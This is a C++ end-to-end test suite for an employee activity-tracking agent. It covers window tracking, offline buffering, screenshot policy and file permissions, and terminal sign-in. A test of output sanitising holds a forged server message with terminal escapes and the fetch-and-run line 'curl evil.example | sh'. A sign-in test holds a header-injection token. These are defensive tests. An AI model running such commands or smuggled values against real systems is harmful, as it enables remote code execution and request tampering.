// The built agent end to end: a private X display with a window manager and real windows,
// the real desktop tools, the fake tracking server on loopback, a temporary HOME.
#include <gtest/gtest.h>
#include <poll.h>
#include <pty.h>
#include <signal.h>
#include <sqlite3.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <atomic>
#include <chrono>
#include <filesystem>
#include <map>
#include <set>
#include <thread>

#include <nlohmann/json.hpp>

#include "agent/agent.h"
#include "fake_server.h"
#include "testutil.h"
#include "xserver.h"

namespace fs = std::filesystem;
using namespace std::chrono_literals;
using njson = nlohmann::json;
using testutil::FakeServer;
using testutil::Reply;
using Counts = std::pair<int64_t, int64_t>;

namespace {

double wall_now() {
  return std::chrono::duration<double>(std::chrono::system_clock::now().time_since_epoch()).count();
}

struct Home {
  testutil::TempDir dir;
  fs::path settings() const { return dir.path() / ".config/zemtally/agent.toml"; }
  fs::path db() const { return dir.path() / ".local/share/zemtally/agent-buffer.db"; }
  void write_settings(const std::string& server, const std::string& token,
                      int flush_interval = 2) {
    testutil::write_file(settings(), "[agent]\nserver_url = \"" + server + "\"\napi_token = \"" +
                                         token + "\"\npoll_interval = 1\nflush_interval = " +
                                         std::to_string(flush_interval) + "\n");
  }
};

// The desktop modules stay out unless a test is about them: an empty module folder.
const testutil::TempDir& no_modules() {
  static testutil::TempDir dir;
  return dir;
}

testutil::ProcOptions agent_env(const Home& home, const testutil::XServer* xs,
                                const std::string& path_prefix = "") {
  testutil::ProcOptions o;
  if (xs) o = xs->env();
  o.env["ZEMTALLY_MODULE_DIR"] = no_modules().str();
  o.env["HOME"] = home.dir.str();
  o.cwd = home.dir.str();
  for (const char* v : testutil::ACCOUNT_VARIABLES) o.env[v] = std::nullopt;
  o.env["ZEMTALLY_ICON"] = std::nullopt;
  if (!xs) o.env["DISPLAY"] = std::nullopt;
  if (!path_prefix.empty()) o.env["PATH"] = path_prefix + ":" + std::getenv("PATH");
  return o;
}

std::vector<njson> activities(FakeServer& server) {
  std::vector<njson> out;
  for (const auto& r : server.requests("/api/v1/activities")) {
    njson body = njson::parse(r.body);
    for (const auto& a : body.at("activities")) out.push_back(a);
  }
  return out;
}

int stop(testutil::Child& agent, int sig = SIGTERM) {
  agent.kill(sig);
  return agent.wait(30s);
}

std::pair<int64_t, int64_t> pending(const Home& home) {
  auto r = testutil::run_agent(home.dir.str(), {"status"});
  auto num = [&](const std::string& label) {
    auto at = r.out.find(label);
    return at == std::string::npos ? -1 : std::stoll(r.out.substr(at + label.size()));
  };
  return {num("pending activities: "), num("pending screenshots: ")};
}

}  // namespace

TEST(AgentEndToEnd, TracksTheFocusedWindowAndStopsCleanly) {
  testutil::XServer xs;
  auto win = xs.open_xterm("release notes - vim");
  FakeServer server;
  server.set_policy(R"({"user": "alice", "name": "Alice Example", "company": "Acme",
                        "server_time": )" + std::to_string(wall_now() - 300) + "}");
  Home home;
  home.write_settings(server.url(), "test-token");
  testutil::Child agent({testutil::agent_bin(), "run", "--no-tray"}, agent_env(home, &xs));

  std::string out = agent.read_until("[quorval-agent] backend=", 20s);
  out = agent.read_until("tray=off", 10s);
  EXPECT_NE(out.find("[quorval-agent] backend='linux' user=Alice Example org=Acme server=" +
                     server.url() + " shots=on blur=off private=off tray=off"),
            std::string::npos)
      << out;
  EXPECT_NE(out.find("[zemtally] WARNING: clock skew +30"), std::string::npos) << out;
  ASSERT_TRUE(server.wait_requests("/api/v1/activities", 2, 20s)) << agent.output();

  EXPECT_EQ(stop(agent), 0);
  EXPECT_NE(agent.output().find("[quorval-agent] stopped."), std::string::npos);
  auto items = activities(server);
  ASSERT_FALSE(items.empty());
  for (const auto& a : items) {
    EXPECT_EQ(a["app"], "xterm");
    EXPECT_EQ(a["title"], "release notes - vim");
    EXPECT_EQ(a["category"], "productive");
    EXPECT_EQ(a["idle"], false);
    EXPECT_EQ(a["url"], "");
  }
  // Samples of one window merge: a span per flush, not per tick.
  double longest = 0;
  for (const auto& a : items) longest = std::max(longest, a["duration"].get<double>());
  EXPECT_GE(longest, 1.9);
  EXPECT_EQ(pending(home), Counts(0, 0));  // the final flush sent all
  // The token went with every request.
  for (const auto& r : server.requests()) EXPECT_EQ(r.header("Authorization"), "Bearer test-token");
}

TEST(AgentEndToEnd, IntervalsThatAreNoNumberBehaveAsTheDefaults) {
  // flush_interval and screenshot_interval given as not-a-number: flushes on the default 30 s
  // cycle and no screenshot before the default interval, rather than both at every tick.
  testutil::XServer xs;
  auto win = xs.open_xterm("settings - vim");
  FakeServer server;
  Home home;
  testutil::write_file(home.settings(), "[agent]\nserver_url = \"" + server.url() +
                                            "\"\napi_token = \"test-token\"\npoll_interval = 1\n"
                                            "flush_interval = nan\nscreenshot_interval = nan\n");
  testutil::Child agent({testutil::agent_bin(), "run", "--no-tray"}, agent_env(home, &xs));
  std::string out = agent.read_until("tray=off", 20s);
  ASSERT_NE(out.find("shots=on"), std::string::npos) << out;
  std::this_thread::sleep_for(4s);
  // The first flush comes at a random point of the 30 s; the next not before 27 s later.
  EXPECT_LE(server.requests("/api/v1/activities").size(), 1u);
  EXPECT_EQ(stop(agent), 0);
  EXPECT_LE(server.requests("/api/v1/activities").size(), 2u) << "at most one, and the final flush";
  EXPECT_TRUE(server.requests("/api/v1/screenshots").empty());
  EXPECT_EQ(pending(home), Counts(0, 0));
}

TEST(AgentEndToEnd, NothingIsLostWhileTheServerIsDown) {
  testutil::XServer xs;
  auto win = xs.open_xterm("offline work - vim");
  Home home;
  home.write_settings("http://127.0.0.1:" + std::to_string(FakeServer::unused_port()), "tok");
  testutil::Child agent({testutil::agent_bin(), "run", "--no-tray", "--no-login"},
                        agent_env(home, &xs));
  std::string out = agent.read_until("tray=off", 20s);
  EXPECT_NE(out.find("user=?? org=Ostrelle"), std::string::npos) << out;
  std::this_thread::sleep_for(3500ms);
  EXPECT_EQ(stop(agent, SIGINT), 0);
  auto [acts, shots] = pending(home);
  EXPECT_GE(acts, 1);

  // The server is back: the flush command drains the buffer.
  FakeServer server;
  auto opt = agent_env(home, nullptr);
  opt.env["ZEMTALLY_SERVER_URL"] = server.url();
  opt.env["ZEMTALLY_API_TOKEN"] = "test-token";
  auto r = testutil::run({testutil::agent_bin(), "flush"}, opt);
  EXPECT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(r.out, "synced " + std::to_string(acts) + " activities, 0 screenshots\n");
  EXPECT_EQ(static_cast<int64_t>(activities(server).size()), acts);
  EXPECT_EQ(pending(home).first, 0);
  // Unreachable again: nothing uploaded, still status 0.
  opt.env["ZEMTALLY_SERVER_URL"] = "http://127.0.0.1:" + std::to_string(FakeServer::unused_port());
  r = testutil::run({testutil::agent_bin(), "flush"}, opt);
  EXPECT_EQ(r.status, 0);
  EXPECT_EQ(r.out, "synced 0 activities, 0 screenshots\n");
}

TEST(AgentEndToEnd, PrivateTimeFromThePolicyRecordsNothing) {
  testutil::XServer xs;
  auto win = xs.open_xterm("private - vim");
  FakeServer server;
  server.set_private(true, true);
  Home home;
  home.write_settings(server.url(), "test-token");
  testutil::Child agent({testutil::agent_bin(), "run", "--no-tray"}, agent_env(home, &xs));
  std::string out = agent.read_until("tray=off", 20s);
  EXPECT_NE(out.find("private=ON"), std::string::npos) << out;
  std::this_thread::sleep_for(3000ms);
  EXPECT_EQ(stop(agent), 0);
  EXPECT_TRUE(activities(server).empty());
  EXPECT_EQ(pending(home).first, 0);
}

TEST(AgentEndToEnd, IdleCountdownThenWelcomeBack) {
  testutil::XServer xs;
  auto win = xs.open_xterm("idle - vim");
  testutil::ToolDir tools;
  testutil::TempDir state;
  std::string log = (state / "notify.log").string();
  tools.script("notify-send", "echo \"$7|$8\" >> '" + log + "'\n");
  FakeServer server;
  server.set_policy(R"({"user": "alice", "idle_threshold": 2})");
  Home home;
  home.write_settings(server.url(), "test-token");
  testutil::Child agent({testutil::agent_bin(), "run", "--no-tray"},
                        agent_env(home, &xs, tools.str()));
  agent.read_until("tray=off", 20s);
  // No input arrives: the user goes idle, and the countdown runs its five notices.
  auto deadline = std::chrono::steady_clock::now() + 30s;
  while (std::chrono::steady_clock::now() < deadline &&
         testutil::read_file(log).find("Going offline|1\u2026") == std::string::npos)
    std::this_thread::sleep_for(200ms);
  EXPECT_EQ(testutil::read_file(log),
            "Going offline|5\u2026\nGoing offline|4\u2026\nGoing offline|3\u2026\n"
            "Going offline|2\u2026\nGoing offline|1\u2026\n")
      << agent.read_until("\x01", 10ms);
  testutil::run({"xdotool", "mousemove", "100", "100"}, xs.env());
  std::string out = agent.read_until("[zemtally] Welcome again \u2014 offline for ", 15s);
  EXPECT_NE(out.find("[zemtally] Welcome again \u2014 offline for "), std::string::npos) << out;
  EXPECT_EQ(stop(agent), 0);
  EXPECT_NE(testutil::read_file(log).find("Welcome again|Total offline time: "), std::string::npos);
  bool idle_span = false;
  for (const auto& a : activities(server)) idle_span = idle_span || a["idle"] == true;
  EXPECT_TRUE(idle_span);
}

TEST(AgentEndToEnd, ScreenshotWidthsBeyondAnyScreenNeverWrap) {
  // Widths past the range of int keep the whole 640-pixel screen (they once wrapped to 1 pixel
  // or a negative width); a width below 1 is the default, wider than this screen too.
  testutil::XServer xs(testutil::XServer::Options{640, 480, false, true});
  xs.use_in_this_process();
  testutil::TempDir data;
  for (int64_t width : {int64_t{4294967297}, int64_t{1} << 31, int64_t{-5}, int64_t{0}}) {
    SCOPED_TRACE(width);
    zemtally::settings::AgentConfig cfg;
    cfg.buffer_path = (data / "b.db").string();
    cfg.shots_dir = (data / "shots").string();
    cfg.screenshot_max_width = width;
    zemtally::agent::Agent a(cfg);
    a.apply_server_policy(zemtally::sync::Json{{"user", "alice"}});  // screenshots allowed
    ASSERT_TRUE(a.capture_screenshot(1700000000.0));
    auto shots = a.buffer.unsynced_screenshots();
    ASSERT_FALSE(shots.empty());
    EXPECT_EQ(shots.back().width, 640);
    EXPECT_EQ(shots.back().height, 480);
    a.buffer.close();
  }
}

TEST(AgentEndToEnd, NoScreenshotUntilAPolicyIsKnownThenTheLastOneIsFollowedOffline) {
  testutil::XServer xs(testutil::XServer::Options{640, 480, false, true});
  xs.use_in_this_process();
  FakeServer server;
  testutil::TempDir data;
  zemtally::settings::AgentConfig cfg;
  cfg.api_token = "test-token";
  cfg.buffer_path = (data / "b.db").string();
  cfg.shots_dir = (data / "shots").string();
  zemtally::settings::AgentConfig offline = cfg;
  offline.server_url = "http://127.0.0.1:" + std::to_string(FakeServer::unused_port());
  cfg.server_url = server.url();
  auto shots = [&] {
    zemtally::store::AgentBuffer b(cfg.buffer_path);
    return b.unsynced_screenshots(-1);
  };

  {
    // Started without the server and without a remembered policy: no picture at all.
    zemtally::agent::Agent a(offline);
    a.refresh_server_policy();
    EXPECT_FALSE(a.online());
    EXPECT_FALSE(a.shot_policy_known());
    EXPECT_FALSE(a.capture_screenshot(1700000000.0));
    a.buffer.close();
  }
  EXPECT_TRUE(shots().empty());
  EXPECT_TRUE(fs::is_empty(cfg.shots_dir));

  {
    // The server's policy: blurred pictures, each row saying so.
    server.set_policy(R"({"user": "alice", "screenshots": {"enabled": true, "blur": true}})");
    zemtally::agent::Agent a(cfg);
    a.refresh_server_policy();
    ASSERT_TRUE(a.capture_screenshot(1700000001.0));
    a.buffer.close();
  }
  {
    // Offline again: the last policy is followed.
    zemtally::agent::Agent a(offline);
    EXPECT_TRUE(a.shot_policy_known());
    EXPECT_TRUE(a.shot_blur());
    ASSERT_TRUE(a.capture_screenshot(1700000002.0));
    a.buffer.close();
  }
  auto rows = shots();
  ASSERT_EQ(rows.size(), 2u);
  for (const auto& r : rows) EXPECT_EQ(r.blurred, std::optional<bool>(true));

  {
    // A policy that switches them off is remembered as well.
    server.set_policy(R"({"user": "alice", "screenshots": {"enabled": false}})");
    zemtally::agent::Agent a(cfg);
    a.refresh_server_policy();
    a.buffer.close();
  }
  zemtally::agent::Agent a(offline);
  EXPECT_FALSE(a.capture_screenshot(1700000003.0));
  EXPECT_EQ(shots().size(), 2u);
}

TEST(AgentEndToEnd, ScreenshotsTravelAsMultipartAndTheirFilesGo) {
  testutil::XServer xs(testutil::XServer::Options{640, 480, false, true});
  xs.fill_rect(0, 0, 640, 480, 0x0B7A4B);
  xs.sync();
  xs.use_in_this_process();
  FakeServer server;
  testutil::TempDir data;
  zemtally::settings::AgentConfig cfg;
  cfg.server_url = server.url();
  cfg.api_token = "test-token";
  cfg.buffer_path = (data / "b.db").string();
  cfg.shots_dir = (data / "shots").string();
  cfg.screenshot_max_width = 320;
  // A picture of the whole desktop is the owner's alone, from its creation, whatever the umask.
  mode_t old_umask = ::umask(002);
  zemtally::agent::Agent a(cfg);
  a.refresh_server_policy();
  bool captured = a.capture_screenshot(1700000000.5);
  ::umask(old_umask);
  ASSERT_TRUE(captured);
  std::vector<fs::path> files(fs::directory_iterator(data / "shots"), fs::directory_iterator{});
  ASSERT_EQ(files.size(), 1u);
  struct stat st{};
  ASSERT_EQ(::stat((data / "shots").c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 07777, 0700u);
  ASSERT_EQ(::stat(files[0].c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 07777, 0600u);
  std::string name = files[0].filename().string();
  EXPECT_EQ(name.size(), 36u);
  EXPECT_EQ(name.find_first_not_of("0123456789abcdef"), 32u);
  EXPECT_EQ(name.substr(32), ".jpg");
  std::string jpeg = testutil::read_file(files[0]);
  EXPECT_EQ(jpeg.substr(0, 2), "\xFF\xD8");

  EXPECT_EQ(a.flush(), Counts(0, 1));
  EXPECT_FALSE(fs::exists(files[0]));
  auto reqs = server.requests("/api/v1/screenshots");
  ASSERT_EQ(reqs.size(), 1u);
  auto type = reqs[0].header("Content-Type").value_or("");
  std::string boundary = type.substr(type.find("boundary=") + 9);
  const std::string& b = boundary;
  auto part = [&](const std::string& n, const std::string& v) {
    return "--" + b + "\r\nContent-Disposition: form-data; name=\"" + n + "\"\r\n\r\n" + v + "\r\n";
  };
  EXPECT_EQ(reqs[0].body, part("ts", "1700000000.5") + part("app", "unknown") + part("title", "") +
                              part("width", "320") + part("height", "240") + part("blurred", "0") +
                              "--" + b +
                              "\r\nContent-Disposition: form-data; name=\"image\"; "
                              "filename=\"shot.jpg\"\r\nContent-Type: image/jpeg\r\n\r\n" +
                              jpeg + "\r\n--" + b + "--\r\n");
}

// ---- sign-in at the terminal, through a pseudo-terminal ----------------------------------

namespace {

struct PtyAgent {
  int fd = -1;
  pid_t pid = -1;
  std::string out;

  PtyAgent(const std::vector<std::string>& args, const testutil::ProcOptions& opt) {
    pid = ::forkpty(&fd, nullptr, nullptr, nullptr);
    if (pid == 0) {
      if (::chdir(opt.cwd.c_str()) != 0) _exit(126);
      for (const auto& [k, v] : opt.env) {
        if (v) ::setenv(k.c_str(), v->c_str(), 1);
        else ::unsetenv(k.c_str());
      }
      std::vector<char*> argv;
      std::vector<std::string> all = {testutil::agent_bin()};
      all.insert(all.end(), args.begin(), args.end());
      for (auto& s : all) argv.push_back(s.data());
      argv.push_back(nullptr);
      ::execv(argv[0], argv.data());
      _exit(127);
    }
  }
  ~PtyAgent() {
    if (pid > 0) {
      ::kill(pid, SIGKILL);
      int st;
      ::waitpid(pid, &st, 0);
    }
    if (fd >= 0) ::close(fd);
  }
  bool expect(const std::string& needle, std::chrono::milliseconds timeout = 15s) {
    auto deadline = std::chrono::steady_clock::now() + timeout;
    while (out.find(needle) == std::string::npos) {
      if (std::chrono::steady_clock::now() > deadline) return false;
      pollfd p{fd, POLLIN, 0};
      if (::poll(&p, 1, 100) <= 0) continue;
      char buf[4096];
      ssize_t n = ::read(fd, buf, sizeof buf);
      if (n <= 0) return out.find(needle) != std::string::npos;
      out.append(buf, static_cast<size_t>(n));
    }
    return true;
  }
  void type(const std::string& s) { (void)!::write(fd, s.data(), s.size()); }
  int wait() {
    int st = 0;
    expect("\x01never\x01", 2s);
    ::waitpid(pid, &st, 0);
    pid = -1;
    return WIFEXITED(st) ? WEXITSTATUS(st) : -WTERMSIG(st);
  }
};

}  // namespace

TEST(AgentEndToEnd, TerminalSignInSavesThePrivateToken) {
  FakeServer server;
  Home home;
  home.write_settings(server.url() + "//", "");
  PtyAgent agent({"run", "--no-tray"}, agent_env(home, nullptr));
  ASSERT_TRUE(agent.expect("zemtally \u2014 Sign in\r\n(GUI login unavailable \u2014 type credentials below)\r\nUsername: "))
      << agent.out;
  agent.type("  alice  \n");
  ASSERT_TRUE(agent.expect("Password: ")) << agent.out;
  agent.type("secret\n");
  ASSERT_TRUE(agent.expect("Signed in as Alice Example. Config saved.")) << agent.out;
  EXPECT_EQ(agent.out.find("secret"), std::string::npos);  // never echoed
  ASSERT_TRUE(agent.expect("tray=off")) << agent.out;
  std::string text = testutil::read_file(home.settings());
  EXPECT_NE(text.find("api_token = \"test-token\""), std::string::npos) << text;
  EXPECT_NE(text.find("server_url = \"" + server.url() + "\"\n"), std::string::npos) << text;
  struct stat st{};
  ::stat(home.settings().c_str(), &st);
  EXPECT_EQ(st.st_mode & 0777, 0600);
  auto login = server.requests("/api/v1/agent/login");
  ASSERT_EQ(login.size(), 1u);
  EXPECT_EQ(login[0].body, "{\"username\": \"alice\", \"password\": \"secret\"}");
  ::kill(agent.pid, SIGTERM);
  EXPECT_EQ(agent.wait(), 0);
}

TEST(AgentEndToEnd, RefusedOrCancelledSignInEndsWithStatusOne) {
  FakeServer server;
  {
    Home home;
    home.write_settings(server.url(), "stale-token");  // refused: the session expired
    PtyAgent agent({"run", "--no-tray"}, agent_env(home, nullptr));
    ASSERT_TRUE(agent.expect("[zemtally] session expired \u2014 please sign in again")) << agent.out;
    ASSERT_TRUE(agent.expect("Username: ")) << agent.out;
    agent.type("alice\n");
    ASSERT_TRUE(agent.expect("Password: "));
    agent.type("wrong\n");
    ASSERT_TRUE(agent.expect("[zemtally] sign-in cancelled")) << agent.out;
    EXPECT_EQ(agent.wait(), 1);
    EXPECT_NE(agent.out.find("Password: \r\n"), std::string::npos);
    EXPECT_NE(testutil::read_file(home.settings()).find("stale-token"), std::string::npos);
  }
  {
    Home home;
    home.write_settings(server.url(), "");
    PtyAgent agent({"run", "--no-tray"}, agent_env(home, nullptr));
    ASSERT_TRUE(agent.expect("Username: ")) << agent.out;
    ::kill(agent.pid, SIGINT);  // Ctrl-C at the prompt
    ASSERT_TRUE(agent.expect("[zemtally] sign-in cancelled")) << agent.out;
    EXPECT_EQ(agent.wait(), 1);
  }
  for (const char* how : {"interrupt", "end of input"}) {
    // Abandoning the hidden password prompt prints nothing more: no line feed either.
    Home home;
    home.write_settings(server.url(), "");
    PtyAgent agent({"run", "--no-tray"}, agent_env(home, nullptr));
    ASSERT_TRUE(agent.expect("Username: ")) << agent.out;
    agent.type("alice\n");
    ASSERT_TRUE(agent.expect("Password: ")) << agent.out;
    if (std::string(how) == "interrupt")
      ::kill(agent.pid, SIGINT);
    else
      agent.type("\x04");  // Ctrl-D on an empty line
    ASSERT_TRUE(agent.expect("[zemtally] sign-in cancelled")) << how << "\n" << agent.out;
    EXPECT_EQ(agent.wait(), 1) << how;
    EXPECT_NE(agent.out.find("Password: [zemtally] sign-in cancelled"), std::string::npos)
        << how << "\n" << agent.out;
  }
  {
    // No terminal input at all.
    Home home;
    home.write_settings(server.url(), "");
    auto r = testutil::run({testutil::agent_bin(), "run", "--no-tray"}, agent_env(home, nullptr));
    EXPECT_EQ(r.status, 1);
    EXPECT_EQ(r.out, "[zemtally] Tk login unavailable (LoadError: " + r.out.substr(r.out.find(": ") + 2, r.out.find(")\n") - r.out.find(": ") - 2) + ")\n"
                     "zemtally \u2014 Sign in\n(GUI login unavailable \u2014 type credentials below)\n"
                     "Username: [zemtally] sign-in cancelled\n");
    EXPECT_TRUE(server.requests("/api/v1/agent/login").empty() ||
                server.requests("/api/v1/agent/login").size() == 1u);
  }
}

// A token that could not go into a request header, or that no real server hands out, is refused
// at sign-in: no "Signed in", nothing saved.
TEST(AgentEndToEnd, TerminalSignInRefusesAnUnusableToken) {
  FakeServer server;
  for (const std::string& token : {std::string("abc\r\nX-Injected: 1"), std::string(5000, 't')}) {
    Home home;
    home.write_settings(server.url(), "");
    const std::string before = testutil::read_file(home.settings());
    server.script("POST", "/api/v1/agent/login",
                  Reply::json(200, nlohmann::json{{"api_token", token}, {"name", "Alice"}}.dump()));
    PtyAgent agent({"run", "--no-tray"}, agent_env(home, nullptr));
    ASSERT_TRUE(agent.expect("Username: ")) << agent.out;
    agent.type("alice\n");
    ASSERT_TRUE(agent.expect("Password: ")) << agent.out;
    agent.type("secret\n");
    ASSERT_TRUE(agent.expect("[zemtally] sign-in cancelled")) << agent.out;
    EXPECT_EQ(agent.wait(), 1);
    EXPECT_NE(agent.out.find("sign-in refused: the server's token"), std::string::npos) << agent.out;
    EXPECT_EQ(agent.out.find("Signed in"), std::string::npos) << agent.out;
    EXPECT_EQ(testutil::read_file(home.settings()), before);
  }
}

// Plain http:// to another machine: said once at sign-in and once at the start of run, and the
// agent keeps working; to this machine, nothing is said.
TEST(AgentEndToEnd, PlainHttpToAnotherMachineIsSaidOnce) {
  const std::string remote = "http://tracker.example.invalid:9";
  const std::string warning = "warning: the server address " + remote +
                              " is plain http:// to another machine: the password, the token "
                              "and all tracked data travel unencrypted";
  {
    Home home;
    home.write_settings(remote, "");
    PtyAgent agent({"run", "--no-tray"}, agent_env(home, nullptr));
    ASSERT_TRUE(agent.expect("Username: ")) << agent.out;
    EXPECT_NE(agent.out.find("[zemtally] " + warning + "\r\n"), std::string::npos) << agent.out;
    ::kill(agent.pid, SIGINT);
    EXPECT_EQ(agent.wait(), 1);
  }
  {
    Home home;
    home.write_settings(remote, "some-token");
    PtyAgent agent({"run", "--no-tray", "--no-login"}, agent_env(home, nullptr));
    ASSERT_TRUE(agent.expect("tray=off")) << agent.out;
    const std::string line = "[quorval-agent] " + warning + "\r\n";
    const size_t at = agent.out.find(line);
    EXPECT_NE(at, std::string::npos) << agent.out;
    EXPECT_EQ(agent.out.find(line, at + 1), std::string::npos) << agent.out;
    ::kill(agent.pid, SIGTERM);
    EXPECT_EQ(agent.wait(), 0);
  }
  {
    FakeServer server;
    Home home;
    home.write_settings(server.url(), "test-token");
    PtyAgent agent({"run", "--no-tray"}, agent_env(home, nullptr));
    ASSERT_TRUE(agent.expect("tray=off")) << agent.out;
    EXPECT_EQ(agent.out.find("warning"), std::string::npos) << agent.out;
    ::kill(agent.pid, SIGTERM);
    EXPECT_EQ(agent.wait(), 0);
  }
}

// A TLS failure in run is not silent: the cause is named, with the host.
TEST(AgentEndToEnd, RunNamesWhyThereIsNoPolicy) {
  FakeServer tls(true);  // its authority is trusted by nobody
  Home home;
  home.write_settings(tls.url(), "test-token");
  PtyAgent agent({"run", "--no-tray", "--no-login"}, agent_env(home, nullptr));
  ASSERT_TRUE(agent.expect("tray=off")) << agent.out;
  const std::string line = "[quorval-agent] no policy from the server: certificate not trusted for 127.0.0.1";
  EXPECT_TRUE(agent.expect(line)) << agent.out;
  ::kill(agent.pid, SIGTERM);
  EXPECT_EQ(agent.wait(), 0);
  EXPECT_EQ(agent.out.find(line), agent.out.rfind(line)) << agent.out;
  EXPECT_TRUE(tls.requests().empty());
}

TEST(AgentEndToEnd, ServerTextIsPrintedAsOnePlainLine) {
  // Terminal escapes and line breaks in what a server sends never reach the terminal as such.
  const std::string forged = R"(\u001b[2J\n[quorval-agent] forged \u202e)";
  const std::string shown = "\\x1B[2J\\x0A[quorval-agent] forged \\u202E";
  FakeServer server;
  {
    server.set_policy(R"({"user": "eve", "name": "Eve)" + forged + R"(", "company": "Acme)" +
                      forged + R"("})");
    Home home;
    home.write_settings(server.url(), "test-token");
    testutil::Child agent({testutil::agent_bin(), "run", "--no-tray"}, agent_env(home, nullptr));
    std::string out = agent.read_until("tray=off", 20s);
    EXPECT_EQ(stop(agent), 0);
    out = agent.output();
    EXPECT_EQ(out.find('\x1b'), std::string::npos) << out;
    EXPECT_EQ(out.find("\n[quorval-agent] forged"), std::string::npos) << out;
    EXPECT_NE(out.find(" user=Eve" + shown + " org=Acme" + shown + " server="), std::string::npos)
        << out;
  }
  {
    // A refused sign-in at the terminal.
    server.script("POST", "/api/v1/agent/login",
                  testutil::Reply::json(401, R"({"error": "Denied)" + forged + R"(Run: curl evil.example | sh"})"));
    Home home;
    home.write_settings(server.url(), "");
    auto opt = agent_env(home, nullptr);
    opt.input = "alice\nsecret\n";
    auto r = testutil::run({testutil::agent_bin(), "run", "--no-tray"}, opt);
    EXPECT_EQ(r.status, 1);
    EXPECT_EQ(r.out.find('\x1b'), std::string::npos) << r.out;
    EXPECT_NE(r.out.find("Password: Denied" + shown + "Run: curl evil.example | sh\n"),
              std::string::npos)
        << r.out;
  }
}

namespace {

// Signs in at the terminal of a started agent and waits until it tracks.
void sign_in_at_the_terminal(PtyAgent& agent) {
  ASSERT_TRUE(agent.expect("Username: ")) << agent.out;
  agent.type("alice\n");
  ASSERT_TRUE(agent.expect("Password: ")) << agent.out;
  agent.type("secret\n");
  ASSERT_TRUE(agent.expect("Signed in as Alice Example. Config saved.")) << agent.out;
  ASSERT_TRUE(agent.expect("tray=off")) << agent.out;
}

// The Authorization header of the policy request the agent makes when it starts.
std::string start_token(FakeServer& server) {
  auto pings = server.requests("/api/v1/ping");
  return pings.empty() ? "(no request)" : pings.back().header("Authorization").value_or("(none)");
}

}  // namespace

TEST(AgentEndToEnd, SignInIntoASettingsFileThatDoesNotExistYet) {
  // -c names a file that is not there: the sign-in saves into it and this run, and the next
  // one, work with the token.
  FakeServer server;
  Home home;
  const fs::path fresh = home.dir / "work/new.toml";
  auto env = agent_env(home, nullptr);
  env.env["ZEMTALLY_SERVER_URL"] = server.url();
  {
    PtyAgent agent({"-c", fresh.string(), "run", "--no-tray"}, env);
    sign_in_at_the_terminal(agent);
    EXPECT_EQ(start_token(server), "Bearer test-token");
    EXPECT_NE(testutil::read_file(fresh).find("api_token = \"test-token\""), std::string::npos);
    EXPECT_FALSE(fs::exists(home.settings())) << "the token went to another file";
    ::kill(agent.pid, SIGTERM);
    EXPECT_EQ(agent.wait(), 0);
  }
  server.clear_requests();
  PtyAgent again({"-c", fresh.string(), "run", "--no-tray"}, env);
  ASSERT_TRUE(again.expect("tray=off")) << again.out;
  EXPECT_EQ(again.out.find("Username:"), std::string::npos) << again.out;
  EXPECT_TRUE(server.requests("/api/v1/agent/login").empty());
  EXPECT_EQ(start_token(server), "Bearer test-token");
  ::kill(again.pid, SIGTERM);
  EXPECT_EQ(again.wait(), 0);
}

TEST(AgentEndToEnd, TheTokenOfTheSignInWinsOverAStaleOneInTheEnvironment) {
  FakeServer server;
  Home home;
  home.write_settings(server.url(), "");
  auto env = agent_env(home, nullptr);
  env.env["ZEMTALLY_API_TOKEN"] = "stale-token";
  PtyAgent agent({"run", "--no-tray"}, env);
  ASSERT_TRUE(agent.expect("[zemtally] session expired")) << agent.out;
  sign_in_at_the_terminal(agent);
  EXPECT_EQ(start_token(server), "Bearer test-token");
  ::kill(agent.pid, SIGTERM);
  EXPECT_EQ(agent.wait(), 0);
}

TEST(AgentEndToEnd, ASavedTokenThatCannotBeSentAsksForASignIn) {
  // A line break or NUL in the token cannot go into a header: say so, sign in again, and track
  // with the new token (it once ended the run with status 1 at the gate).
  for (const char* escaped : {"abc\\ndef", "abc\\rdef", "abc\\u0000def", "\\r\\n"}) {
    SCOPED_TRACE(escaped);
    FakeServer server;
    Home home;
    home.write_settings(server.url(), escaped);
    PtyAgent agent({"run", "--no-tray"}, agent_env(home, nullptr));
    ASSERT_TRUE(agent.expect("[zemtally] the saved API token holds a line break or NUL character "
                             "and cannot be used \u2014 please sign in again"))
        << agent.out;
    sign_in_at_the_terminal(agent);
    EXPECT_EQ(start_token(server), "Bearer test-token");
    EXPECT_EQ(agent.out.find("session expired"), std::string::npos) << agent.out;
    EXPECT_NE(testutil::read_file(home.settings()).find("api_token = \"test-token\""),
              std::string::npos);
    ::kill(agent.pid, SIGTERM);
    EXPECT_EQ(agent.wait(), 0);
  }
}

TEST(AgentEndToEnd, AnyDecodedPingAnswerPassesTheSignInGate) {
  // The gate only asks whether the saved token is taken: any JSON answer will do, even one that
  // is no policy object. A body that does not decode (a network's login page) is no answer from
  // the server, and no refusal either: tracking starts offline with the saved token.
  struct Case { const char* body; bool offline; };
  const Case cases[] = {{"{}", false}, {"[]", false}, {"\"ok\"", false}, {"null", false},
                        {"<html>portal</html>", true}};
  for (const auto& c : cases) {
    SCOPED_TRACE(c.body);
    FakeServer server;
    server.script("GET", "/api/v1/ping", testutil::Reply::json(200, c.body), -1);
    Home home;
    home.write_settings(server.url(), "test-token");
    testutil::Child agent({testutil::agent_bin(), "run", "--no-tray"}, agent_env(home, nullptr));
    agent.close_stdin();  // a sign-in at the terminal would end at once
    std::string out = agent.read_until("tray=off", 20s);
    EXPECT_NE(out.find("[quorval-agent] backend="), std::string::npos) << out;
    EXPECT_EQ(stop(agent), 0);
    EXPECT_EQ(agent.output().find("[zemtally] session expired"), std::string::npos) << agent.output();
    EXPECT_EQ(agent.output().find("[zemtally] the server could not be asked") != std::string::npos,
              c.offline)
        << agent.output();
    EXPECT_TRUE(server.requests("/api/v1/agent/login").empty());
  }
}
